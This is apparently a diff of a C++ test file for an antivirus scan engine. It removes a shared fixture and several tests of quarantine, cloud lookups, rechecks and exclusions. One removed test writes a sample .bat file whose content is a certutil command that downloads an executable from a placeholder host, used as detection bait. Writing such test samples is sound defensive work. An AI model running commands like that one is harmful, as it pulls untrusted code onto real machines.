@@ -1,26 +1,14 @@
-#include "engine/scan_run.h"
-
-#include <fstream>
 #include <gmock/gmock.h>
-#include <gtest/gtest.h>
 #include <sys/resource.h>
 #include <thread>
 #include <unistd.h>
 
-#include "db/database.h"
 #include "db/exclusions.h"
 #include "db/findings.h"
-#include "engine/ai.h"
-#include "engine/cache.h"
-#include "engine/scan_workers.h"
-#include "engine/yara.h"
+#include "engine/scan_fixture.h"
 #include "harmful_files.h"
-#include "private_folder.h"
-#include "quarantine/quarantine.h"
 #include "soon.h"
-#include "test_clock.h"
 #include "without_privileges.h"
-#include "zip_fixture.h"
 
 namespace {
 
@@ -29,54 +17,6 @@ using state::ScanStatus;
 using testing::ElementsAre;
 using testing::SizeIs;
 using testing::UnorderedElementsAreArray;
-
-class ScanRun : public testing::Test {
- protected:
-  void SetUp() override { std::filesystem::create_directory(files_); }
-
-  std::string write(const std::string& name, const std::string& content) {
-    std::ofstream(files_ / name) << content;
-    return files_ / name;
-  }
-
-  /// As whoever starts a scan does it.
-  std::stop_token begin(const std::string& type) {
-    const auto scan = state_.scan.lock_anyway();
-    *scan = {.status = ScanStatus::Scanning, .scan_type = type};
-    scan->run = std::stop_source();
-    return scan->run.get_token();
-  }
-  void end() { state_.scan.lock_anyway()->end(); }
-  void pause() { state_.scan.lock_anyway()->pause(); }
-  void resume() { state_.scan.lock_anyway()->resume(); }
-  state::ScanState now() { return *state_.scan.lock_anyway(); }
-
-  void run(const std::string& type, const std::stop_token& stop) {
-    engine::run_scan({type, {{files_.native()}}}, services_, stop);
-  }
-  void scan(const std::string& type) { run(type, begin(type)); }
-
-  PrivateFolder folder_;
-  const std::filesystem::path files_ = folder_.path() / "files";
-  TestClock clock_;
-  state::AppState state_;
-  std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
-  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_, clock_);
-  const engine::YaraEngine rules_{folder_.path() / "rules"};
-  const engine::AiEngine classifier_{folder_.path() / "models"};
-  std::vector<std::filesystem::path> quarantined_;
-  engine::ScanServices services_{
-      state_,
-      *store_,
-      *cache_,
-      rules_,
-      classifier_,
-      [](const auto&, const auto&) -> Result<engine::CloudDetections> { return engine::CloudDetections(); },
-      [this](const types::Detection& found, std::string_view) {
-        quarantined_.push_back(found.file);
-        return true;
-      }};
-};
 
 TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   write("clean.txt", "clean");
@@ -192,188 +132,6 @@ TEST_F(ScanRun, ShowsTheFilesAndNotTheirSearchWhileTheCloudThinks) {
   EXPECT_EQ(meanwhile.current_file, files_ / "a.txt");
   EXPECT_EQ(meanwhile.files_scanned, 1u);
   EXPECT_EQ(meanwhile.progress, 99);
-}
-
-TEST_F(ScanRun, ALateAnswerOfTheCloudDoesNotHideThatTheFileIsInQuarantine) {
-  const std::string path = write("a.txt", "bad");
-  quarantine::QuarantineVault vault(folder_.path());
-  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
-    const types::Detection found = {
-        engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious), digests.back(), path};
-    EXPECT_TRUE(quarantine::quarantine_threat(found, "realtime", *store_, vault));
-    return engine::CloudDetections({{.hash = digests.front(), .known = true}});
-  };
-  scan("custom");
-  EXPECT_THAT(now().threats, SizeIs(1));
-  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
-}
-
-TEST_F(ScanRun, LeavesAFindingOpenThatIsNewerThanItsLookAtTheFile) {
-  std::vector<std::string> places = {files_ / "first"};
-  for (int i = 0; i < 100; ++i) places.push_back(files_ / std::to_string(i));  // they are searched for long
-  for (const std::string& place : places) std::filesystem::create_directory(place);
-  for (int i = 0; i < 1000; ++i) write("first/" + std::to_string(i), "");
-  const std::stop_token stop = begin("custom");
-  std::jthread scan([&] { engine::run_scan({"custom", places}, services_, stop); });
-  while (!now().current_file.ends_with("1000 found") && now().status == ScanStatus::Scanning) {
-    std::this_thread::sleep_for(1ms);
-  }
-  std::this_thread::sleep_for(50ms);
-  const auto found =
-      engine::new_threat(files_ / "first/0", "New", "high", "Malware", types::Verdict::Suspicious);
-  store_->insert_threat(found, "realtime", "reported").value();
-  scan.join();
-  EXPECT_EQ(now().files_scanned, 1000u);
-  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
-}
-
-TEST_F(ScanRun, HeedsWhatThePersonAllowsAfterTheLookAtTheFile) {
-  write("1.com", eicar());
-  write("2.com", eicar());
-  services_.quarantine = [&](const types::Detection& found, std::string_view) {
-    quarantined_.push_back(found.file);
-    return store_->exclude_folder(files_.native()).ok();
-  };
-  scan("custom");
-  EXPECT_THAT(quarantined_, SizeIs(1));
-  EXPECT_THAT(now().threats, SizeIs(1));
-}
-
-TEST_F(ScanRun, AFileThatIsQuarantinedWhileTheCloudThinksWaitsForNobody) {
-  const std::string path = write("a.exe", "bad");
-  services_.cloud = [&](const auto& digests, const auto&) -> Result<engine::CloudDetections> {
-    const auto taken = engine::new_threat(path, "Bad", "high", "Malware", types::Verdict::Malicious);
-    std::filesystem::remove(path);
-    store_->insert_quarantine_item({.id = taken.id, .original_path = path}).value();
-    store_->insert_threat(taken, "realtime", "quarantined").value();
-    store_->finish_quarantine(taken.id, times::rfc3339(times::now())).value();
-    return engine::CloudDetections({{.hash = digests[0], .known = true}});
-  };
-  scan("custom");
-  EXPECT_THAT(now().quarantined_ids, SizeIs(1));
-  EXPECT_THAT(now().reviewable_ids, SizeIs(0));
-  EXPECT_EQ(store_->findings()->front().state, db::FindingState::Quarantined);
-}
-
-TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
-  const std::string clean = write("clean.txt", "clean");
-  const std::string secret =
-      write("secret.zip", zip_fixture({{.name = "a", .content = "b", .says_encrypted = true}}));
-  for (const std::string& path : {clean, secret}) {
-    types::ThreatInfo found = engine::new_threat(path, "Old", "high", "Malware", types::Verdict::Suspicious);
-    store_->insert_threat(found, "scan:full", "reported").value();
-  }
-  ASSERT_THAT(store_->unresolved_findings().value(), SizeIs(2));
-  scan("recheck");
-  const auto open = store_->unresolved_findings().value();
-  ASSERT_THAT(open, SizeIs(1));
-  EXPECT_EQ(open[0].path, secret);
-  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
-}
-
-TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
-  write("one.bat", kSuspiciousScript);
-  write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
-  scan("custom");
-  const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
-  ASSERT_THAT(found, SizeIs(2));
-  scan("recheck");
-  const auto again = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
-  ASSERT_THAT(again, SizeIs(2));
-  for (const auto& before : found) {
-    const auto same = std::ranges::find(again, before.id, &db::ThreatLogEntry::id);
-    ASSERT_NE(same, again.end());
-    EXPECT_GT(same->detected_at, before.detected_at) << "a company that is joined later hears of it";
-    EXPECT_EQ(same->source, "scan:custom");
-    EXPECT_TRUE(now().reviewable_ids.contains(before.id));
-  }
-}
-
-TEST_F(ScanRun, AFileKeepsItsReportWhileItWaitsAsItWasFound) {
-  const std::string path = write("one.bat", kSuspiciousScript);
-  const auto scanned = [&] {
-    scan("custom");
-    const db::ThreatLogEntry last = store_->findings()->at(0).entry;
-    EXPECT_TRUE(now().reviewable_ids.contains(last.id));
-    return last;
-  };
-  const auto rows = [&] { return store_->threat_log_rows(db::ThreatFilter::Everything, 10)->size(); };
-  const db::ThreatLogEntry first = scanned(), second = scanned();
-  EXPECT_EQ(second.id, first.id);
-  EXPECT_GT(second.detected_at, first.detected_at);
-  EXPECT_EQ(rows(), 1u);
-
-  const auto modified = std::filesystem::last_write_time(path);
-  write("one.bat", std::string(kSuspiciousScript) + "rem changed");
-  std::filesystem::last_write_time(path, modified);
-  const db::ThreatLogEntry changed = scanned();
-  EXPECT_NE(changed.id, first.id) << "another file, whatever its time says";
-  EXPECT_EQ(scanned().id, changed.id);
-
-  store_->mark_threat_allowed(changed.id).value();
-  EXPECT_NE(scanned().id, changed.id) << "somebody has decided on that one";
-  EXPECT_EQ(rows(), 3u);
-
-  // A clock that ran ahead.
-  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)
-      ->run("UPDATE threat_log SET detected_at = '2999'")
-      .value();
-  EXPECT_LT(scanned().detected_at, "2999");
-
-  // Of a monitor's report nobody knows the content.
-  db::Sqlite::open(folder_.path() / "quelvane.db", 1s)->run("UPDATE threat_log SET sha256 = NULL").value();
-  scanned();
-  EXPECT_EQ(rows(), 3u);
-}
-
-TEST_F(ScanRun, JoinsAReportThatIsNewerThanItsLookAtTheFile) {
-  write("one.bat", kSuspiciousScript);
-  scan("custom");
-  types::ThreatInfo found = now().threats.at(0);
-  found.id = "newer";
-  found.detected_at = times::rfc3339(times::now() + 1min);
-  store_->insert_threat(found, "realtime", "reported").value();
-  scan("custom");
-  EXPECT_TRUE(now().reviewable_ids.contains("newer"));
-  const auto log = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
-  ASSERT_THAT(log, SizeIs(2));
-  EXPECT_EQ(log[0].id, "newer");
-  EXPECT_EQ(store_->findings()->at(0).entry.id, "newer");
-}
-
-TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
-  write("one.bat", kSuspiciousScript);
-  const std::string twin = write("twin.bat", kSuspiciousScript);
-  scan("custom");
-  const auto trusted = now().reviewable_ids;
-  ASSERT_THAT(trusted, SizeIs(2));
-  store_->add_exclusion("file", twin, trusted.begin()->second.sha256).value();
-  write("other.bat", std::string(kSuspiciousScript) + "rem other");
-  scan("recheck");
-  const auto open = store_->unresolved_findings().value();
-  ASSERT_THAT(open, SizeIs(1));
-  EXPECT_EQ(open[0].path, files_ / "other.bat");
-
-  store_->exclude_folder(files_.native()).value();
-  scan("recheck");
-  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(0));
-  for (const auto& row : store_->threat_log_rows(db::ThreatFilter::Everything, 10).value()) {
-    EXPECT_EQ(row.action, "allowed");
-  }
-}
-
-TEST_F(ScanRun, AFileThatChangesWhileTheCloudIsAskedKeepsItsFinding) {
-  write("one.bat", kSuspiciousScript);
-  scan("custom");
-  write("one.bat", "clean");
-  services_.cloud = [&](const auto&, const auto&) -> engine::CloudAnswer {
-    std::this_thread::sleep_for(20ms);  // a file's times are no finer
-    write("one.bat", kSuspiciousScript);
-    return Result(engine::CloudDetections());
-  };
-  scan("custom");
-  EXPECT_THAT(now().threats, SizeIs(0));
-  EXPECT_THAT(store_->unresolved_findings().value(), SizeIs(1));
 }
 
 TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
@@ -503,31 +261,6 @@ TEST_F(ScanRun, CountsNoFileThatIsExcluded) {
   scan("custom");
   EXPECT_EQ(now().files_scanned, 1u);
   EXPECT_EQ(now().not_checked, 0u);
-}
-
-TEST(ScanWorkers, SpreadFilesThatTakeLongOverAllThreadsAndKeepTheirOrder) {
-  const unsigned threads = std::max(1u, std::thread::hardware_concurrency());
-  constexpr uint64_t kFiles = 64;
-  std::atomic<unsigned> busy = 0;
-  std::atomic<bool> were_all_busy = false;
-  engine::ScanWorkers workers([&](auto files, uint64_t number, const auto&) -> std::size_t {
-    if (files.size() > 1) return number == 0 ? 1 : 0;  // all but the first take long
-    if (++busy == threads) were_all_busy = true;
-    EXPECT_TRUE(soon([&] { return were_all_busy.load(); }));
-    --busy;
-    return 1;
-  });
-  engine::FoundFiles files;
-  files.enter("/");
-  for (uint64_t i = 0; i < kFiles; ++i) files.add(std::to_string(i));
-  workers.add(std::move(files));
-  workers.end();
-  ASSERT_TRUE(workers.start().ok());
-  uint64_t given = 0;
-  for (auto done = workers.next({}); !done.empty(); done = workers.next({})) {
-    for (const auto& file : done) EXPECT_EQ(file.path, "/" + std::to_string(given++));
-  }
-  EXPECT_EQ(given, kFiles);
 }
 
 }  // namespace
